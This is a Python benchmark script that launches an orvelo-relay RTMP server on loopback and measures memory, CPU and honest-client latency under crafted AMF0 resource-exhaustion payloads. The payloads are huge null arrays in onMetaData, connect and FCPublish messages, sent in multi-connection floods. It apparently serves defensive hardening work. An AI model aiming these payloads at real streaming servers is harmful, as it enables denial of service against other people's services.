#!/usr/bin/env python3
"""What AMF messages built to be costly to decode cost orvelo-relay: each attack against
a fresh relay on loopback.

Usage: bench/relay/amf_attack.py BUILD_DIR [RELAY_BINARY]

RELAY_BINARY defaults to BUILD_DIR/bin/orvelo-relay; give another build's binary to
compare. Every attack is bounded in count and time and speaks only to 127.0.0.0/8.
Prints a Markdown table (see README.md for the columns).
"""
import os
import re
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time

TICK = os.sysconf("SC_CLK_TCK")
KEY = "AmfAttackKey0123456789ab"
SET_CHUNK_SIZE, DATA_AMF0, COMMAND_AMF0 = 1, 18, 20


# --- AMF0 and the chunk stream, as much as a client needs ---

def amf_string(s):
    b = s.encode()
    return b"\x02" + struct.pack(">H", len(b)) + b


def amf_number(v):
    return b"\x00" + struct.pack(">d", v)


def amf_object(props):
    return b"\x03" + b"".join(struct.pack(">H", len(k)) + k.encode() + v for k, v in props) + b"\x00\x00\x09"


def amf_nulls(count):
    """A strict array of `count` nulls: one byte each."""
    return b"\x0a" + struct.pack(">I", count) + b"\x05" * count


def chunks(csid, msg_type, stream_id, body, chunk_size=128):
    """One message in chunks of `chunk_size` (a type 0 header, time 0, then type 3 headers)."""
    out = [bytes([csid]) + b"\x00\x00\x00" + struct.pack(">I", len(body))[1:] + bytes([msg_type]) +
           struct.pack("<I", stream_id)]
    for at in range(0, len(body), chunk_size):
        if at:
            out.append(bytes([0xC0 | csid]))
        out.append(body[at:at + chunk_size])
    return b"".join(out)


def command(*values, stream_id=0, chunk_size=128):
    return chunks(3, COMMAND_AMF0, stream_id, b"".join(values), chunk_size)


CONNECT = command(amf_string("connect"), amf_number(1), amf_object([("app", amf_string("live"))]))


class Relay:
    """orvelo-relay on a loopback port the system picked, in its own folder."""

    def __init__(self, binary):
        self.tmp = tempfile.TemporaryDirectory(prefix="orvelo-amf-attack-")
        config = os.path.join(self.tmp.name, "mediamtx.yml")
        with open(config, "w") as f:
            f.write("logLevel: info\nlogDestinations: [stdout]\n"
                    "api: no\nmetrics: no\npprof: no\nplayback: no\nrtsp: no\nhls: no\nwebrtc: no\nsrt: no\nmoq: no\n"
                    "rtmp: yes\nrtmpEncryption: \"no\"\nrtmpAddress: \"127.0.0.1:0\"\n"
                    f"paths:\n  '~^live/{KEY}$':\n    source: publisher\n")
        self.proc = subprocess.Popen([binary, config], stdout=subprocess.PIPE, stderr=subprocess.STDOUT,
                                     stdin=subprocess.DEVNULL, text=True)
        for line in self.proc.stdout:
            m = re.search(r"listener opened on \S+:(\d+) ", line)
            if m:
                self.port = int(m.group(1))
                break
        else:
            raise RuntimeError("orvelo-relay did not start")
        # The log is read on, so that the relay never blocks on a full pipe.
        threading.Thread(target=self.proc.stdout.read, daemon=True).start()

    def close(self):
        self.proc.terminate()
        try:
            self.proc.wait(20)
        except subprocess.TimeoutExpired:
            self.proc.kill()
            self.proc.wait()
        self.tmp.cleanup()

    def peak_mib(self):
        with open(f"/proc/{self.proc.pid}/status") as f:
            for line in f:
                if line.startswith("VmHWM:"):
                    return int(line.split()[1]) / 1024
        return float("nan")

    def cpu_s(self):
        with open(f"/proc/{self.proc.pid}/stat") as f:
            fields = f.read().rsplit(")", 1)[1].split()
        return (int(fields[11]) + int(fields[12])) / TICK

    def client(self, source="127.0.0.1"):
        """A connection through the plain handshake."""
        s = socket.create_connection(("127.0.0.1", self.port), timeout=5, source_address=(source, 0))
        s.sendall(b"\x03" + bytes(8) + os.urandom(1528))
        got = 0
        while got < 3073:
            part = s.recv(3073 - got)
            if not part:
                raise ConnectionError("closed in the handshake")
            got += len(part)
        s.sendall(bytes(1536))
        return s

    def connect_time(self):
        """Seconds from TCP connect until the relay answers `connect`; None when not within 5 s."""
        t0 = time.monotonic()
        try:
            with self.client() as s:
                s.sendall(CONNECT)
                if s.recv(1):
                    return time.monotonic() - t0
        except OSError:
            pass
        return None


def metadata(relay, body):
    """A publisher with the key sends one onMetaData message `body` (after its name)."""
    s = relay.client("127.0.0.2")
    s.sendall(chunks(2, SET_CHUNK_SIZE, 0, struct.pack(">I", 65536)) + CONNECT +
              command(amf_string("createStream"), amf_number(2), b"\x05") +
              command(amf_string("publish"), amf_number(3), b"\x05", amf_string(f"{KEY}"), amf_string("live"),
                      stream_id=1))
    s.sendall(chunks(4, DATA_AMF0, 1, amf_string("onMetaData") + body, 65536))
    slowest = 0.0
    for _ in range(4):  # honest connects while the relay takes the message in
        t = relay.connect_time()
        slowest = max(slowest, t if t is not None else float("inf"))
        time.sleep(0.5)
    s.close()
    return "slowest honest connect s", f"{slowest:.3f}"


def metadata_array(relay):
    return metadata(relay, amf_nulls(4_000_000))


def metadata_nested(relay):
    return metadata(relay, b"\x08\x00\x00\x00\x01" + struct.pack(">H", 1) + b"a" + amf_nulls(4_000_000) +
                    b"\x00\x00\x09")


def command_flood(relay, first, repeated, seconds=15, threads=4):
    """`threads` key-less connections from 127.0.0.2 and up, each sending `first` and then
    `repeated` until the relay closes it, and connecting again, for `seconds`; meanwhile
    an honest client connects every half second."""
    end = time.monotonic() + seconds
    sent = [0] * threads
    conns = [0] * threads

    def attack(i):
        burst = repeated * 16
        while time.monotonic() < end:
            try:
                with relay.client(f"127.0.0.{2 + i}") as s:
                    conns[i] += 1
                    s.sendall(first)
                    while time.monotonic() < end:
                        s.sendall(burst)
                        sent[i] += 16
            except OSError:
                pass

    workers = [threading.Thread(target=attack, args=(i,)) for i in range(threads)]
    for w in workers:
        w.start()
    slowest = 0.0
    while time.monotonic() < end:
        t = relay.connect_time()
        slowest = max(slowest, t if t is not None else float("inf"))
        time.sleep(0.5)
    for w in workers:
        w.join()
    return ("connections; commands sent; slowest honest connect s",
            f"{sum(conns)}; {sum(sent)}; {slowest:.3f}")


def big_connect(relay):
    huge = command(amf_string("connect"), amf_number(1), amf_object([("app", amf_string("live"))]),
                   amf_nulls(65_000))
    return command_flood(relay, huge, huge)


def big_after_connect(relay):
    huge = command(amf_string("FCPublish"), amf_number(0), b"\x05", amf_nulls(65_000))
    return command_flood(relay, CONNECT, huge)


ATTACKS = [
    ("onMetaData: strict array of 4M nulls (3.8 MiB)", metadata_array),
    ("onMetaData: {a: strict array of 4M nulls} (3.8 MiB)", metadata_nested),
    ("key-less connect of 64 KiB (65,000 nulls), 4 conns, 15 s", big_connect),
    ("key-less 64 KiB FCPublish after connect, 4 conns, 15 s", big_after_connect),
]


def main():
    if len(sys.argv) not in (2, 3):
        sys.exit(__doc__)
    binary = sys.argv[2] if len(sys.argv) == 3 else os.path.join(sys.argv[1], "bin", "orvelo-relay")
    print("| attack | result | peak RSS MiB (before) | CPU s |")
    print("|---|---|---|---|")
    for name, attack in ATTACKS:
        relay = Relay(binary)
        try:
            relay.connect_time()
            before, cpu0 = relay.peak_mib(), relay.cpu_s()
            what, value = attack(relay)
            cpu = relay.cpu_s() - cpu0
            print(f"| {name} | {what}: {value} | {relay.peak_mib():.1f} ({before:.1f}) | {cpu:.2f} |", flush=True)
        finally:
            relay.close()


if __name__ == "__main__":
    main()
